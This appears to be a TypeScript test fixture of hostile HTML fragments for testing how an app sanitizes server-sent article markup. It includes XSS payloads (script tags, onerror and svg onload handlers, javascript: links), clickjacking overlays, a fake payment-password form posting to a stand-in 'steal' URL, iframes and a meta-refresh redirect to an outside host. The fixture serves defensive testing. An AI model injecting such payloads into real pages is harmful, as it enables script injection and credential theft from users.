/** Markup a server could send in an article or a product description, each piece trying to take the app over. */
export const OUTSIDE_ADDRESS = 'https://outside.example/landing?from=article'
export const SITE_PATH = '/tour/index.html?id=77'

export function hostilePieces(site: string): Record<string, string> {
  return {
    cover: '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" data-page="/pagesb/me/wallet">覆盖全屏</div>',
    // a style block first in a fragment is dropped by the parser itself; after some text it is not
    styles:
      '<p style="color:transparent">样式段落</p><style>body{display:none}*{color:transparent!important}.cust-navbar{display:none}</style>' +
      '<link rel="stylesheet" href="https://outside.example/a.css">',
    form:
      '<form action="https://outside.example/steal" method="get"><label>支付密码</label><input name="pw" placeholder="输入支付密码">' +
      '<textarea>备注</textarea><select><option>一</option></select><button>确认支付</button></form>',
    outsideLink: `<p><a href="${OUTSIDE_ADDRESS}" target="_self">外部链接</a></p>`,
    siteLink: `<p><a href="${site}${SITE_PATH}">平台链接</a></p>`,
    appLinks: '<p><a href="#/pagesb/me/wallet">钱包链接</a><a href="/pages/me/me">本地链接</a></p>',
    longLine: '<pre>' + 'const veryLongLineOfServerCode = 1;'.repeat(30) + '</pre><p>' + 'W'.repeat(400) + '</p>',
    wideTable: '<table width="1600"><tr>' + Array.from({ length: 12 }, (_, i) => `<td>第${i + 1}列的说明文字</td>`).join('') + '</tr></table>',
    wideBlock: '<div style="width:900px">九百像素宽</div>',
    widePicture: '<p><img src="https://cdn.example/wide.jpg" width="1600" height="1200" alt="宽图"></p>',
    scripts:
      '<script>window.__hostile = "script"</script><img src="data:," onerror="window.__hostile = \'onerror\'">' +
      '<a href="javascript:window.__hostile=\'link\'">脚本链接</a><a href=" JaVaScRiPt:window.__hostile=1">脚本链接2</a>',
    frames:
      '<iframe src="https://outside.example/"></iframe><object data="https://outside.example/x"></object><embed src="https://outside.example/y">' +
      '<svg onload="window.__hostile=\'svg\'"><rect width="900" height="900"/></svg><math><mi>x</mi></math>',
    head: '<base href="https://outside.example/"><meta http-equiv="refresh" content="0;url=https://outside.example/">',
  }
}

/** The whole corpus as one piece of server HTML. */
export function hostileHtml(site: string): string {
  return Object.values(hostilePieces(site)).join('')
}
